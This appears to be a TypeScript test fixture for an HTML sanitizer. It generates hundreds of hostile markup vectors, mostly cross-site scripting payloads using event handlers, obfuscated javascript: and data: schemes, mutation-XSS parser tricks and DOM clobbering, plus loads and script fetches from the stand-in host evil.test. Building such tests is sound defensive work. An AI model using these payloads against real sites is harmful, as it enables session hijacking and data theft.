// Hostile markup that server content may carry: ways to run script, to load from an outside
// address, to leave its box or to confuse the parser. `alert`, `confirm`, `prompt`, `print` and
// `top.__hit()` stand for "script ran"; http://evil.test stands for any outside address.

const OUT = 'http://evil.test';

/**
 * Bare attribute names: 16 of them, each combined with the 11 entries of handlerTags into 176
 * vectors. Some events come without the user, such as onerror on a picture that cannot load;
 * others, such as onpointerdown, need a touch or pointer. A vector of the second kind stays quiet
 * when merely shown, so silence does not tell whether its attribute is still there.
 */
const handlers = [
  'onerror', 'onload', 'onclick', 'onmouseover', 'onfocus', 'onblur', 'onanimationstart', 'onanimationend',
  'ontransitionend', 'ontoggle', 'onpointerdown', 'ontouchstart', 'onbeforetoggle', 'onscroll', 'onwheel', 'oninput',
];
/**
 * Each entry is the inside of an opening tag, so it may bring attributes along. The closing tag
 * and the hook's argument use the part before the first space: 'details open' with ontoggle opens
 * as details open, reports 'details-ontoggle' and closes as details. The tag name must therefore
 * come first, followed by a space. The added tabindex lets even a div or p take focus, which
 * onfocus and onblur need.
 */
const handlerTags = ['img src=x', 'div', 'p', 'span', 'a href="#"', 'video src=x', 'table', 'td', 'details open', 'body', 'svg'];

/** Every handler on every kind of element, each calling the hook. */
const handlerVectors = handlerTags.flatMap((tag) => handlers.map((h) => `<${tag} ${h}="top.__hit('${tag.split(' ')[0]}-${h}')" tabindex=1 autofocus style="animation:x 1s;transition:all 1s">x</${tag.split(' ')[0]}>`));

/**
 * Spellings of script and data addresses that a plain comparison with "javascript:" can miss. The
 * tab, newline and control character are real characters in these strings; URL parsing drops tabs
 * and newlines anywhere and strips control characters and spaces at the front. The character
 * references stay as text here and are resolved by the HTML parser when it reads the attribute. No
 * entry may hold a double quote, since that would end the attribute it is placed in below.
 */
const schemes = [
  'javascript:alert(1)', 'JaVaScRiPt:alert(1)', ' javascript:alert(1)', 'java\tscript:alert(1)', 'java\nscript:alert(1)',
  'java&#x09;script:alert(1)', '&#106;avascript:alert(1)', '&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)',
  'javascript&colon;alert(1)', '\u0001javascript:alert(1)', 'vbscript:msgbox(1)', 'data:text/html,<script>alert(1)</script>',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', 'data:image/svg+xml,<svg onload=alert(1)>',
  'data:application/javascript,alert(1)', 'javascript://%0aalert(1)', 'jav&#x0D;ascript:alert(1)',
];
/**
 * Puts each of the 17 schemes into 12 pieces of markup, 204 vectors, so one more scheme adds 12.
 * The text goes in unescaped on purpose: escaping the ampersands would turn the character
 * references into harmless literal text.
 */
const schemeVectors = schemes.flatMap((s) => [
  `<a href="${s}">a</a>`, `<img src="${s}">`, `<video src="${s}" poster="${s}"></video>`, `<video><source src="${s}"></video>`,
  `<iframe src="${s}"></iframe>`, `<form action="${s}"><button>b</button></form>`, `<button formaction="${s}">b</button>`,
  `<object data="${s}"></object>`, `<embed src="${s}">`, `<svg><a xlink:href="${s}"><text>t</text></a></svg>`,
  `<math><a xlink:href="${s}">m</a></math>`, `<table background="${s}"><tr><td>t</td></tr></table>`,
]);

const outsideLoads = [
  `<img src="${OUT}/pixel.gif">`, `<img src="//evil.test/pixel.gif">`, `<img src=" ${OUT}/padded.gif ">`,
  `<img src="${OUT.toUpperCase()}/upper.gif">`, `<img src="http://evil.test:8080/port.gif">`, `<img src="http://127.0.0.1.evil.test/lookalike.gif">`,
  `<img src="http://user@evil.test/at.gif">`, `<img src="http://evil.test\\@127.0.0.1/backslash.gif">`,
  `<img srcset="${OUT}/srcset.gif 1x">`, `<img src="/ok.png" srcset="${OUT}/srcset2.gif 2x">`,
  `<picture><source srcset="${OUT}/picture.gif"><img src="/ok.png"></picture>`, `<img lowsrc="${OUT}/lowsrc.gif" dynsrc="${OUT}/dynsrc.gif">`,
  `<video src="${OUT}/video.mp4"></video>`, `<video poster="${OUT}/poster.jpg"></video>`, `<video preload="auto"><source src="${OUT}/source.mp4"></video>`,
  `<video><track src="${OUT}/track.vtt"></video>`, `<audio src="${OUT}/audio.mp3" autoplay></audio>`, `<audio><source src="${OUT}/asrc.mp3"></audio>`,
  `<input type="image" src="${OUT}/input.gif">`, `<body background="${OUT}/body.gif">`, `<table background="${OUT}/table.gif"><tr><td background="${OUT}/td.gif">t</td></tr></table>`,
  `<div style="background:url(${OUT}/bg.gif)">s</div>`, `<div style="background-image:url('${OUT}/bg2.gif')">s</div>`,
  `<div style="background:u\\72l(${OUT}/escaped.gif)">s</div>`, `<div style="list-style-image:url(${OUT}/list.gif)">s</div>`,
  `<div style="border-image:url(${OUT}/border.gif) 30">s</div>`, `<div style="cursor:url(${OUT}/cursor.cur),auto">s</div>`,
  `<div style="background:image-set('${OUT}/set.gif' 1x)">s</div>`, `<div style="content:url(${OUT}/content.gif)">s</div>`,
  `<style>@import '${OUT}/import.css'; body{background:url(${OUT}/style.gif)}</style>`, `<link rel="stylesheet" href="${OUT}/link.css">`,
  `<link rel="prefetch" href="${OUT}/prefetch">`, `<link rel="preload" as="image" href="${OUT}/preload.gif">`, `<link rel="dns-prefetch" href="//evil.test">`,
  `<meta http-equiv="refresh" content="0;url=${OUT}/refresh">`, `<base href="${OUT}/"><img src="based.gif">`,
  `<iframe src="${OUT}/frame"></iframe>`, `<iframe srcdoc="<img src='${OUT}/srcdoc.gif'>"></iframe>`, `<frameset><frame src="${OUT}/frame2"></frameset>`,
  `<object data="${OUT}/object.swf"></object>`, `<embed src="${OUT}/embed.swf">`, `<applet code="x" codebase="${OUT}/"></applet>`,
  `<svg><image href="${OUT}/svgimage.gif"/></svg>`, `<svg><use href="${OUT}/use.svg#x"/></svg>`, `<svg><feImage href="${OUT}/fe.gif"/></svg>`,
  `<a href="${OUT}/ping" ping="${OUT}/pinged">p</a>`, `<form action="${OUT}/form"><input autofocus></form>`,
  `<img src="x" onerror="this.src='${OUT}/onerror.gif'">`, `<portal src="${OUT}/portal"></portal>`,
  `<math><mtext><table><mglyph><style><img src="${OUT}/mglyph.gif">`, `<noscript><p title="</noscript><img src=${OUT}/noscript.gif>">`,
];

/**
 * Many entries rest on elements whose content is plain text up to their closing tag. In the title
 * entry, the first closing title tag ends the element although it stands inside quotes, so the
 * picture after it becomes real. Others switch between SVG or MathML and HTML, where the same
 * style content parses differently. Not all run script: one covers the screen, and some take ids
 * or names that hide DOM properties, as an input named attributes does on its form. Several leave
 * elements open, so joining entries into one string would change their meaning.
 */
const parserTricks = [
  '<script>alert(1)</script>', '<SCRIPT SRC=//evil.test/x.js></SCRIPT>', '<script/src=data:,alert(1)></script>', '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<<script>alert(1);//<</script>', '<svg><script>alert(1)</script></svg>', '<svg onload=alert(1)>', '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><set attributeName=onmouseover to=alert(1)>', '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">m</maction></math>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', '<noembed><img title="</noembed><img src=x onerror=alert(1)>"></noembed>',
  '<noframes><img title="</noframes><img src=x onerror=alert(1)>"></noframes>', '<xmp><img title="</xmp><img src=x onerror=alert(1)>"></xmp>',
  '<textarea><img title="</textarea><img src=x onerror=alert(1)>"></textarea>', '<title><img title="</title><img src=x onerror=alert(1)>"></title>',
  '<style><img title="</style><img src=x onerror=alert(1)>"></style>', '<template><img src=x onerror=alert(1)></template>',
  '<!--<img src="--><img src=x onerror=alert(1)//">', '<![CDATA[<img src=x onerror=alert(1)>]]>', '<?xml version="1.0"?><img src=x onerror=alert(1)>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">', '<table><td><svg><foreignObject><img src=x onerror=alert(1)>',
  '<select><template><style><img src=x onerror=alert(1)></style></template></select>', '<iframe srcdoc="<script>top.__hit(1)</script>"></iframe>',
  '<object data="data:text/html,<script>top.__hit(2)</script>"></object>', '<embed src="javascript:alert(1)">', '<isindex type=image src=1 onerror=alert(1)>',
  '<input onfocus=alert(1) autofocus>', '<keygen autofocus onfocus=alert(1)>', '<marquee onstart=alert(1)>m</marquee>', '<details open ontoggle=alert(1)>d</details>',
  '<body onload=alert(1)>', '<frameset onload=alert(1)>', '<video><source onerror=alert(1)></video>', '<audio src=x onerror=alert(1)>',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>', '<img src="x` `<script>alert(1)</script>"` `>', '<img """><script>alert(1)</script>">',
  '<a href="javas&#99;ript:alert(1)">x</a>', '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)">x</a>',
  '<div style="width:expression(alert(1))">e</div>', '<div style="behavior:url(x.htc)">b</div>', '<div style="-moz-binding:url(x.xml#x)">m</div>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999">overlay</div>', '<div style="color:red;\\3c /style\\3e <script>alert(1)</script>">c</div>',
  '<img src=x id=cookie name=location class=tv-loading-overlay>', '<form id=test><input name=attributes></form>', '<a id="__hit" href="x">clobber</a>',
  '<meta charset="x-imap4-modified-utf7">+ADw-script+AD4-alert(1)+ADw-/script+AD4-', '<img src=x onerror\u000B=alert(1)>', '<img src=x onerror\u0000=alert(1)>',
  '<img/src=x/onerror=alert(1)>', '<img src=x onerror="&#97;&#108;&#101;&#114;&#116;(1)">', '<img src=x onerror=\'top["__h"+"it"](3)\'>',
  '<a href="#" onclick="alert(1)" data-href="javascript:alert(2)">d</a>', '<a data-tv-href="javascript:alert(1)" href="http://ok.test/">forged</a>',
  '<base href="javascript:alert(1)//"><a href="x">b</a>', '<link rel=import href="data:text/html,<script>alert(1)</script>">',
  '<button popovertarget=p>b</button><div popover id=p onbeforetoggle=alert(1)>p</div>', '<div contenteditable onfocus=alert(1) autofocus>c</div>',
];

/** Every vector, each shown in a box of its own. */
export const HOSTILE_MARKUP: readonly string[] = [...handlerVectors, ...schemeVectors, ...outsideLoads, ...parserTricks];

/**
 * Gives 'evil.test', derived from OUT so that the two cannot drift apart. Host includes any port,
 * so the entry on port 8080 has the host 'evil.test:8080', and the lookalike's host merely ends in
 * this value.
 */
export const OUTSIDE_HOST = new URL(OUT).host;
